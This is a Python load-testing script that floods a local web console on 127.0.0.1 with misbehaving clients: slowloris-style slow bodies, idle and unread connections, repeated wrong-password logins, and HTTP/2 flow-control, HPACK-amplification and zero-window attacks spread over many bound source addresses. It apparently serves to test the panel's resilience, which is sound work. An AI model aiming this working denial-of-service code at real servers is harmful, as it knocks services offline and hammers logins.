#!/usr/bin/env python3
"""flood.py KIND CONNECTIONS ADDRESSES PORT

Misbehaving clients of the console on 127.0.0.1:PORT, spread over
ADDRESSES source addresses (127.0.0.2 onwards), or, written "/64:N", over
N addresses of the IPv6 network 2001:db8:64::/64 (one host given that
network; the caller routes it to lo) to ::1. Runs until it is killed; a
connection the panel ends is opened again, as an attacker would.

HTTP/1.1:
  keepalive  GET /robots.txt on a kept-alive connection every 8 s
  slowbody   POST /login declaring a 262,000-byte body, sent a byte a second
  idle       one GET /robots.txt, then nothing while the connection stays open
  unread     a 2 KiB receive buffer, GET /vendor/bootstrap.min.css pipelined
             again and again, 32 KiB of the answers read every 10 s
  logins     POST /login as admin with a wrong password, again as soon as
             it is answered
HTTP/2 over TLS (certificate mode):
  h2idle     the preface and SETTINGS, then nothing
  h2body     16 POST /login streams sending a byte a second and 84 more
             sending a large body as fast as the flow-control windows the
             panel gives allow
  h2headers  84 streams each carrying 28 KB of headers: one 3,950-byte HPACK
             table entry referenced seven times
  h2window0  a stream window of 0, then 100 GET streams, every other one
             for /vendor/swagger-ui-bundle.js and the rest for /login, and
             nothing read
"""
import asyncio
import resource
import socket
import ssl
import struct
import sys

BODY_LENGTH = 262000
DOMAIN = "panel.corvatel.test"
STYLE_SHEET = b"GET /vendor/bootstrap.min.css HTTP/1.1\r\nHost: panel\r\n\r\n"
WRONG_LOGIN_BODY = b"username=admin&password=not-the-password&submit=submit"
WRONG_LOGIN = b"POST /login HTTP/1.1\r\nHost: panel\r\nContent-Type: application/x-www-form-urlencoded\r\n" \
    b"Content-Length: %d\r\n\r\n%s" % (len(WRONG_LOGIN_BODY), WRONG_LOGIN_BODY)


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def hpack_string(text):
    return bytes([len(text)]) + text


def request_block(path, post):
    return (b"\x83" if post else b"\x82") + b"\x87" + b"\x04" + hpack_string(path) + b"\x01" + \
        hpack_string(DOMAIN.encode())


PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0)
DATA, HEADERS, END_STREAM, END_HEADERS = 0, 1, 0x1, 0x4
# "x-big: " 3,950 bytes, added to the dynamic table, then index 62.
BIG_ENTRY = b"\x40" + hpack_string(b"x-big") + b"\x7f\xef\x1d" + b"h" * 3950
SEVEN_REFERENCES = b"\xbe" * 7


def h2_opening(kind):
    frames = PREFACE
    if kind == "h2body":
        for stream in range(1, 200, 2):
            frames += frame(HEADERS, END_HEADERS, stream, request_block(b"/login", True))
            if stream <= 31:
                frames += frame(DATA, 0, stream, b"u")
    elif kind == "h2window0":
        frames = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0, b"\x00\x04\x00\x00\x00\x00")
        for stream in range(1, 200, 2):
            path = b"/vendor/swagger-ui-bundle.js" if stream % 4 == 1 else b"/login"
            frames += frame(HEADERS, END_STREAM | END_HEADERS, stream, request_block(path, False))
    elif kind == "h2headers":
        for stream in range(1, 170, 2):
            frames += frame(HEADERS, END_HEADERS, stream,
                            request_block(b"/login", True) + (BIG_ENTRY if stream == 1 else b"") + SEVEN_REFERENCES)
    return frames


def tls_context():
    context = ssl.create_default_context()
    context.check_hostname = False
    context.verify_mode = ssl.CERT_NONE
    context.set_alpn_protocols(["h2"])
    return context


def source(index, addresses):
    if addresses.startswith("/64:"):
        return "2001:db8:64::%x" % (1 + index % int(addresses[4:]))
    return "127.0.0.%d" % (2 + index % int(addresses))


async def connect(address, port, receive_buffer=0, tls=False):
    """A connection from `address`: an IPv6 one, of the routed /64 and none
    of lo's own, is bound freely and goes to ::1."""
    v6 = ":" in address
    sock = socket.socket(socket.AF_INET6 if v6 else socket.AF_INET)
    sock.setsockopt(socket.SOL_IP, 15, 1)  # IP_FREEBIND
    if receive_buffer:
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, receive_buffer)
    sock.bind((address, 0))
    sock.setblocking(False)
    await asyncio.get_running_loop().sock_connect(sock, ("::1" if v6 else "127.0.0.1", port))
    if tls:
        return await asyncio.open_connection(sock=sock, ssl=tls_context(), server_hostname=DOMAIN)
    return await asyncio.open_connection(sock=sock, limit=receive_buffer or 1 << 16)


async def read_answer(reader):
    head = await reader.readuntil(b"\r\n\r\n")
    length = 0
    for line in head.split(b"\r\n"):
        name, _, value = line.partition(b":")
        if name.strip().lower() == b"content-length":
            length = int(value.strip())
    if length:
        await reader.readexactly(length)


class Windows:
    """The flow-control windows the panel gives a sender of bodies: the
    connection's and each stream's, from the defaults, its SETTINGS and its
    WINDOW_UPDATE frames."""

    def __init__(self, streams):
        self.connection = 65535
        self.initial = 65535
        self.streams = {stream: 65535 for stream in streams}
        self.unread = b""

    def take(self, data, writer):
        self.unread += data
        while len(self.unread) >= 9:
            length = int.from_bytes(self.unread[:3], "big")
            if len(self.unread) < 9 + length:
                return
            kind, flags = self.unread[3], self.unread[4]
            stream = int.from_bytes(self.unread[5:9], "big") & 0x7fffffff
            payload = self.unread[9:9 + length]
            self.unread = self.unread[9 + length:]
            if kind == 4 and not flags & 1:
                for at in range(0, len(payload) - 5, 6):
                    if int.from_bytes(payload[at:at + 2], "big") == 4:
                        initial = int.from_bytes(payload[at + 2:at + 6], "big")
                        for open_stream in self.streams:
                            self.streams[open_stream] += initial - self.initial
                        self.initial = initial
                writer.write(frame(4, 1, 0))
            elif kind == 8:
                increment = int.from_bytes(payload[:4], "big") & 0x7fffffff
                if stream == 0:
                    self.connection += increment
                elif stream in self.streams:
                    self.streams[stream] += increment
            elif kind == 3:
                self.streams.pop(stream, None)

    def send(self, writer, left):
        """Sends what the windows allow of the bodies `left` still owes."""
        for stream in list(left):
            size = min(self.connection, self.streams.get(stream, 0), 16384, left[stream])
            if size <= 0:
                continue
            writer.write(frame(DATA, 0, stream, b"a" * size))
            self.connection -= size
            self.streams[stream] -= size
            left[stream] -= size


async def one_connection(kind, address, port):
    reader, writer = await connect(address, port, 2048 if kind == "unread" else 0, kind.startswith("h2"))
    try:
        if kind.startswith("h2"):
            writer.write(h2_opening(kind))
            await writer.drain()
            left = {stream: 1 << 20 for stream in range(33, 200, 2)} if kind == "h2body" else {}
            windows = Windows(left)
            trickled = 0
            loop = asyncio.get_running_loop()
            while True:
                if kind == "h2body":
                    windows.send(writer, left)
                    if loop.time() - trickled >= 1:
                        trickled = loop.time()
                        for stream in range(1, 32, 2):
                            writer.write(frame(DATA, 0, stream, b"u"))
                    await writer.drain()
                if kind == "h2window0":
                    await asyncio.sleep(1)
                    continue
                try:
                    data = await asyncio.wait_for(reader.read(65536), 0.05 if kind == "h2body" else 1)
                    if not data:
                        return
                    if kind == "h2body":
                        windows.take(data, writer)
                except asyncio.TimeoutError:
                    pass
        elif kind == "unread":
            while True:
                writer.write(STYLE_SHEET * 8)
                await writer.drain()
                await asyncio.sleep(10)
                await reader.read(32 << 10)
        elif kind == "keepalive":
            while True:
                writer.write(b"GET /robots.txt HTTP/1.1\r\nHost: panel\r\n\r\n")
                await writer.drain()
                await read_answer(reader)
                await asyncio.sleep(8)
        elif kind == "logins":
            while True:
                writer.write(WRONG_LOGIN)
                await writer.drain()
                await read_answer(reader)
        elif kind == "slowbody":
            writer.write(b"POST /login HTTP/1.1\r\nHost: panel\r\n"
                         b"Content-Type: application/x-www-form-urlencoded\r\n"
                         b"Content-Length: %d\r\n\r\n" % BODY_LENGTH)
            for _ in range(BODY_LENGTH):
                await writer.drain()
                if reader.at_eof() or writer.is_closing():
                    return
                writer.write(b"a")
                await asyncio.sleep(1)
        else:
            writer.write(b"GET /robots.txt HTTP/1.1\r\nHost: panel\r\n\r\n")
            await writer.drain()
            await read_answer(reader)
            await reader.read()  # until the panel closes it
    finally:
        writer.close()


async def keep_open(kind, address, port):
    while True:
        try:
            await one_connection(kind, address, port)
        except (OSError, asyncio.IncompleteReadError, asyncio.LimitOverrunError):
            pass
        await asyncio.sleep(0.2)


async def main():
    kind, connections, addresses, port = sys.argv[1], int(sys.argv[2]), sys.argv[3], int(sys.argv[4])
    _, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    tasks = []
    for i in range(connections):
        tasks.append(asyncio.create_task(keep_open(kind, source(i, addresses), port)))
        await asyncio.sleep(0.002)
    await asyncio.gather(*tasks)


asyncio.run(main())
